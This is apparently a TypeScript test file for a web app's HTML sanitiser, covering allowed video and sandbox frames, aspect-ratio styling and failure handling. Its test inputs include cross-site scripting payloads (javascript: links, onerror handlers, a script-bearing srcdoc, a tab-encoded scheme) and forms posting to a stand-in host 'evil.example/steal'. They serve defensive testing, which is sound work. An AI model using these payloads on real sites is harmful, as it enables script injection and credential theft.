/*
 * Checks the HTML cleaning rules by their effect on the DOM: which frames survive, what is
 * stripped from outside content, what is added to a sized frame, and what happens when cleaning
 * itself fails. Most cases clean a snippet, parse the result again and query the elements. All of
 * them run on the one shared sanitiser that the import sets up with its hooks, so a hook added by
 * a test must be removed by that test.
 */
import { logger } from '@/core/logger';
import { htmlSanitizer, sanitizeHtml } from './sanitizer';

/**
 * Parsing the cleaned text again lets the assertions see the elements a browser would build from
 * it, whatever the exact spelling of the markup.
 */
function clean(html: string): HTMLElement {
  const holder = document.createElement('div');
  holder.innerHTML = sanitizeHtml(html);
  return holder;
}

describe('sanitizeHtml', () => {
  it.each([
    ['a watch address of the video service', 'https://www.youtube.com/watch?v=abc'],
    ['its embed address without the scheme', '//www.youtube.com/embed/abc'],
    ['its host without ".com"', 'https://youtube/embed/abc'],
    ['its short link', 'https://youtu.be/abc'],
    ['a code sandbox under its embed path', 'https://codesandbox.io/embed/new'],
  ])('keeps a frame from %s', (_case, src) => {
    const frame = clean(`<iframe src="${src}"></iframe>`).querySelector('iframe');

    expect(frame).toHaveAttribute('src', src);
  });

  it.each([
    ['another host', 'https://evil.example/embed/abc'],
    ['a host that only starts like the video service', 'https://www.youtube.com.evil.example/embed'],
    ['a user name that looks like the video service', 'https://www.youtube.com@evil.example/embed'],
    ['a relative address', 'youtube.com/embed/abc'],
    ['a plain web scheme', 'http://www.youtube.com/embed/abc'],
    ['the host alone', 'https://www.youtube.com/'],
    ['a code sandbox outside its embed path', 'https://codesandbox.io/s/abc'],
    ['a script address', 'javascript:alert(1)//www.youtube.com/x'],
    ['a data address', 'data:text/html,<script>alert(1)</script>'],
  ])('removes a frame from %s, with its content', (_case, src) => {
    const holder = clean(`<p>a</p><iframe src="${src}"><b>inside</b></iframe><p>b</p>`);

    expect(holder.querySelector('iframe')).toBeNull();
    // Comparing the whole markup also catches text from inside the frame that stays behind after
    // its element is gone.
    expect(holder.innerHTML).toBe('<p>a</p><p>b</p>');
  });

  it('removes a frame without an address', () => {
    expect(clean('<iframe srcdoc="<p>x</p>"></iframe>').querySelector('iframe')).toBeNull();
  });

  it('keeps only the player attributes of an allowed frame, never its inline document', () => {
    // A browser shows `srcdoc` in preference to `src`, so an allowed address would mean nothing if
    // that attribute survived.
    const frame = clean(
      '<iframe src="https://www.youtube.com/embed/abc" allow="autoplay; encrypted-media" allowfullscreen frameborder="0" ' +
        'srcdoc="<script>parent.alert(1)</script>" onload="alert(1)"></iframe>',
    ).querySelector('iframe');

    expect(frame).toHaveAttribute('allow', 'autoplay; encrypted-media');
    expect(frame).toHaveAttribute('allowfullscreen');
    expect(frame).toHaveAttribute('frameborder', '0');
    expect(frame).not.toHaveAttribute('srcdoc');
    expect(frame).not.toHaveAttribute('onload');
  });

  // The last column selects what must be gone. For the links that is only the `href`, so the words
  // may stay; the encoded one hides a tab inside the scheme, which browsers ignore when they read
  // an address.
  it.each([
    ['a script element', '<script>alert(1)</script>', 'script'],
    ['an event-handler attribute', '<img src="x.png" onerror="alert(1)">', '[onerror]'],
    ['a script link', '<a href="javascript:alert(1)">go</a>', '[href]'],
    ['an encoded script link', '<a href="jav&#x09;ascript:alert(1)">go</a>', '[href]'],
    ['a script inside a drawing', '<svg><script>alert(1)</script></svg>', 'script'],
    ['an object', '<object data="https://evil.example/x.swf"></object>', 'object'],
    ['a form that posts elsewhere', '<form action="javascript:alert(1)"><button>go</button></form>', '[action]'],
  ])('drops %s', (_case, html, selector) => {
    expect(clean(html).querySelector(selector)).toBeNull();
  });

  it('keeps ordinary content and links', () => {
    const holder = clean('<p>ดู <a href="https://example.com/page">หน้านี้</a> <img src="/a.png" alt="รูป"></p>');

    expect(holder.querySelector('a')).toHaveAttribute('href', 'https://example.com/page');
    expect(holder.querySelector('img')).toHaveAttribute('src', '/a.png');
  });

  it('holds the frame rule wherever the app cleans HTML', () => {
    // These options allow frames and skip `sanitizeHtml`, so only the hook on the shared instance
    // can remove this one.
    const cleaned = htmlSanitizer.sanitize('<iframe src="https://evil.example/x"></iframe>', { ADD_TAGS: ['iframe'] });

    expect(cleaned).toBe('');
  });

  it.each([
    [
      'a form that posts to another site',
      '<form action="https://evil.example/steal" method="post">รหัสผ่าน</form>',
      'form',
    ],
    ['a text field', '<p>รหัสผ่าน <input name="password" type="password"></p>', 'input'],
    ['a button that submits', '<button formaction="https://evil.example/steal">ส่ง</button>', 'button'],
    ['a list to choose from', '<select name="school"><option>ก</option></select>', 'select'],
    ['a text area', '<textarea name="note">เขียนที่นี่</textarea>', 'textarea'],
    ['a style sheet that restyles the app', '<style>body { display: none }</style><p>ข้อความ</p>', 'style'],
  ])('drops %s, keeping the words around it', (_case, html, selector) => {
    const holder = clean(`<p>ก่อน</p>${html}<p>หลัง</p>`);

    expect(holder.querySelector(selector)).toBeNull();
    expect(holder.querySelector('[action], [formaction], [name]')).toBeNull();
    expect(holder).toHaveTextContent(/^ก่อน.*หลัง$/);
    // A style sheet's text has to go with its element, or the rules would show up as words in the
    // message.
    expect(holder.textContent).not.toContain('display: none');
  });

  // "100%" fails the digits-only pattern, and "0" passes it but is rejected as a zero number, so
  // neither gets a ratio. A frame's own style is appended last, so its `height: 200px` overrides
  // `height: auto`.
  it.each([
    ['a size in pixels', 'width="560" height="315"', 'aspect-ratio: 560 / 315; height: auto;'],
    [
      'a size and a style of its own, which wins',
      'width="640" height="360" style="height: 200px"',
      'aspect-ratio: 640 / 360; height: auto; height: 200px',
    ],
    ['a width in per cent', 'width="100%" height="315"', null],
    ['no height', 'width="560"', null],
    ['a zero height', 'width="560" height="0"', null],
  ])('shapes a frame with %s to keep its proportions when narrowed', (_case, attributes, style) => {
    const frame = clean(`<iframe src="https://www.youtube.com/embed/abc" ${attributes}></iframe>`).querySelector(
      'iframe',
    );

    // A missing frame would give undefined, not null, so the null rows also prove that the frame
    // was kept.
    expect(frame?.getAttribute('style')).toBe(style);
  });

  it('shows nothing, and does not throw, when the content cannot be cleaned', () => {
    const error = vi.spyOn(logger, 'error').mockImplementation(() => undefined);
    const failing = () => {
      throw new TypeError('read-only');
    };
    // Added without the wrapper that the module's own hooks have, so the exception leaves the
    // sanitiser and reaches the catch in `sanitizeHtml`.
    htmlSanitizer.addHook('beforeSanitizeElements', failing);
    try {
      expect(sanitizeHtml('<p>ข้อความ</p>')).toBe('');
    } finally {
      // Runs even when the assertion fails; otherwise the hook would stay on the shared instance
      // and empty every later result.
      htmlSanitizer.removeHook('beforeSanitizeElements', failing);
    }

    expect(error).toHaveBeenCalledOnce();
    expect(sanitizeHtml('<p>ข้อความ</p>')).toBe('<p>ข้อความ</p>');
  });
});
